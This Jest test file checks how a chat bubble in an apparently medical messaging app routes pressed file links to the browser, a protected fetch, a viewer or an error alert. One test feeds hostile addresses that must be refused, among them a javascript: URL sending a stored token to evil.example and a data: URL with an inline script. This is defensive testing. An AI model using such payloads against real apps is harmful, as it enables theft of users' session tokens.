/*
 * Renders single bubbles and presses their file entry, checking where each file address leads: the
 * external browser, the protected fetch, the in-app viewer, or an alert saying it cannot be
 * opened. The platform modules are replaced by doubles that record what was opened or shown, and
 * the tests read those records after each press. The doubles and the `openProtected` mock are
 * shared by all tests, so they are reset before each one. Expected texts are mostly Spanish, which
 * is why the language is fixed before the first test runs.
 */
import { act, fireEvent, render, screen } from '@testing-library/react-native';
import React from 'react';

import { alertDouble } from '@/core/platform/__doubles__/alert';
import { externalBrowserDouble } from '@/core/platform/__doubles__/externalBrowser';
import { openProtectedFile } from '@/core/platform/protectedFile';
import i18n from '@/locales/i18n';

import type { ChatUiMessage } from '../api/chatMessages';
import { ChatBubble } from './ChatBubble';

// The factory returns the same module that the test imports as `alertDouble`, so what the bubble
// shows lands in the record the assertions read. Jest hoists these calls above the imports, which
// is why the factories use `require` instead of the imported names.
jest.mock('@/core/platform/alert', () => require('@/core/platform/__doubles__/alert'));
jest.mock('@/core/platform/externalBrowser', () =>
  require('@/core/platform/__doubles__/externalBrowser'),
);
// Succeeds by default; tests of a failure override one call with a `Once` variant, after which the
// default applies again.
jest.mock('@/core/platform/protectedFile', () => ({
  openProtectedFile: jest.fn(async () => ({ ok: true })),
}));
// Reports the icon font as loaded, so the icons draw at once and cause no state update after a
// test has made its assertions.
jest.mock('expo-font', () => ({
  ...jest.requireActual('expo-font'),
  isLoaded: () => true,
  loadAsync: async () => {},
}));

const openProtected = openProtectedFile as jest.Mock;
/** A file address on the service's own origin (the settings' default). */
const SERVICE_FILE = 'http://127.0.0.1:8787/media/chat/3f9c2a/a.pdf';

/**
 * Overrides are spread last, so a test names just the fields it cares about. The date is built
 * from local parts (month 0 is January), so the bubble shows 08:07 in whatever time zone the tests
 * run.
 */
const message = (fields: Partial<ChatUiMessage>): ChatUiMessage => ({
  id: 1,
  text: 'Texto del servidor',
  isSelfMessage: false,
  sender: { name: 'Dr', initials: 'ER' },
  file: null,
  timestamp: new Date(2026, 0, 5, 8, 7),
  ...fields,
});

beforeAll(async () => {
  // The `initialized` event is not repeated, so waiting for it after initialisation has finished
  // would hang; hence the check first.
  if (!i18n.isInitialized) {
    await new Promise<void>((resolve) => i18n.on('initialized', () => resolve()));
  }
  await i18n.changeLanguage('es');
});

beforeEach(() => {
  alertDouble.reset();
  externalBrowserDouble.reset();
  // `mockClear` forgets the recorded calls but keeps the default answer. An unused `Once` answer
  // would also survive it and reach the next test, so each one arranged must be consumed.
  openProtected.mockClear();
  jest.spyOn(console, 'warn').mockImplementation(() => {});
});

describe('ChatBubble', () => {
  it('shows the doctor initials and the time; own messages have no avatar', () => {
    const { rerender } = render(<ChatBubble message={message({})} />);
    expect(screen.getByText('ER')).toBeTruthy();
    expect(screen.getByText('08:07')).toBeTruthy();
    rerender(<ChatBubble message={message({ isSelfMessage: true, sender: null })} isOwnMessage />);
    expect(screen.queryByTestId('chat-message-avatar')).toBeNull();
  });

  it('draws a file message as its file entry only, and opens its address', async () => {
    render(
      <ChatBubble message={message({ file: { url: 'https://x.test/a.pdf', name: 'a.pdf' } })} />,
    );
    expect(screen.queryByText('Texto del servidor')).toBeNull();
    // The press starts asynchronous work that the handler does not return; the async `act` lets it
    // settle before the assertions run.
    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
    expect(externalBrowserDouble.opened).toEqual(['https://x.test/a.pdf']);
    expect(openProtected).not.toHaveBeenCalled();
  });

  it("fetches a file on the service's origin through the service client", async () => {
    render(<ChatBubble message={message({ file: { url: SERVICE_FILE, name: 'a.pdf' } })} />);
    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
    // The origin is stripped from the address: the protected fetch receives the path alone, plus
    // the file name.
    expect(openProtected).toHaveBeenCalledWith('/media/chat/3f9c2a/a.pdf', 'a.pdf');
    expect(externalBrowserDouble.opened).toEqual([]);
    expect(alertDouble.shown).toEqual([]);
  });

  // Covers both ways the protected fetch can fail, an answer with `ok: false` and a rejected
  // promise; both must end in the same alert.
  it.each<[string, () => void]>([
    [
      'no token is stored',
      () => openProtected.mockResolvedValueOnce({ ok: false, kind: 'no_token' }),
    ],
    [
      'the service refuses the file',
      () => openProtected.mockResolvedValueOnce({ ok: false, kind: 'refused' }),
    ],
    ['no app takes it', () => openProtected.mockRejectedValueOnce(new Error('file:///x/a.pdf'))],
  ])("says the service's file cannot be opened when %s", async (_case, arrange) => {
    arrange();
    render(<ChatBubble message={message({ file: { url: SERVICE_FILE, name: 'a.pdf' } })} />);
    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
    expect(alertDouble.last()).toMatchObject({ message: 'No se puede abrir el archivo' });
  });

  it('logs a failure without the address or the file name', async () => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    const log = jest.spyOn(console, 'log').mockImplementation(() => {});
    // One failure is armed for each route: the first address in the loop goes to the browser, the
    // second, on the service's origin, to the protected fetch. Both error texts carry the file
    // name, so logging either message would be caught.
    externalBrowserDouble.failNext(new Error("Could not open URL 'https://x.test/informe.pdf'"));
    openProtected.mockRejectedValueOnce(new Error('file:///cache/opened-files/informe.pdf'));
    for (const url of [
      'https://x.test/informe.pdf',
      'http://127.0.0.1:8787/media/chat/1/informe.pdf',
    ]) {
      render(<ChatBubble message={message({ file: { url, name: 'informe.pdf' } })} />);
      await act(async () => fireEvent.press(screen.getAllByTestId('chat-message-file').at(-1)!));
    }
    // Without this check, the next one would also pass if nothing had been logged at all.
    expect(warn).toHaveBeenCalled();
    expect(JSON.stringify([...warn.mock.calls, ...log.mock.calls])).not.toMatch(/informe|x\.test/);
  });

  // The last two cases are plain http addresses off the service's origin. The final one differs
  // from `SERVICE_FILE`'s origin by port alone, 9999 against 8787, and that is enough to count as
  // a different origin.
  it.each([
    'javascript:fetch("https://evil.example/?"+localStorage.token)',
    'data:text/html,<script>alert(1)</script>',
    'http://files.example/a.pdf',
    'http://127.0.0.1:9999/media/chat/1/a.pdf',
  ])('opens nothing for the file address %p and says it cannot be opened', async (url) => {
    render(<ChatBubble message={message({ file: { url, name: 'a.pdf' } })} />);
    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
    expect(externalBrowserDouble.opened).toEqual([]);
    expect(openProtected).not.toHaveBeenCalled();
    expect(alertDouble.last()).toMatchObject({
      title: 'Error',
      message: 'No se puede abrir el archivo',
    });
  });

  // The empty name also exercises the translated fallback label, which stands in for the name on
  // the file entry.
  it('says the file cannot be opened when no handler takes the address', async () => {
    externalBrowserDouble.failNext(new Error('no handler'));
    render(<ChatBubble message={message({ file: { url: 'https://x.test/a.pdf', name: '' } })} />);
    expect(screen.getByText('Archivo adjunto')).toBeTruthy();
    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
    expect(alertDouble.last()).toMatchObject({
      title: 'Error',
      message: 'No se puede abrir el archivo',
    });
  });

  // With a null address there is nothing to hand to a browser or fetch, so the press must open the
  // viewer instead.
  it('opens the file viewer for a file without an address', async () => {
    render(<ChatBubble message={message({ file: { url: null, name: 'sin.pdf' } })} />);
    await act(async () => fireEvent.press(screen.getByTestId('chat-message-file')));
    expect(screen.getByTestId('chat-file-viewer')).toBeTruthy();
    expect(screen.getByText('File not available for download')).toBeTruthy();
    expect(externalBrowserDouble.opened).toEqual([]);
  });
});
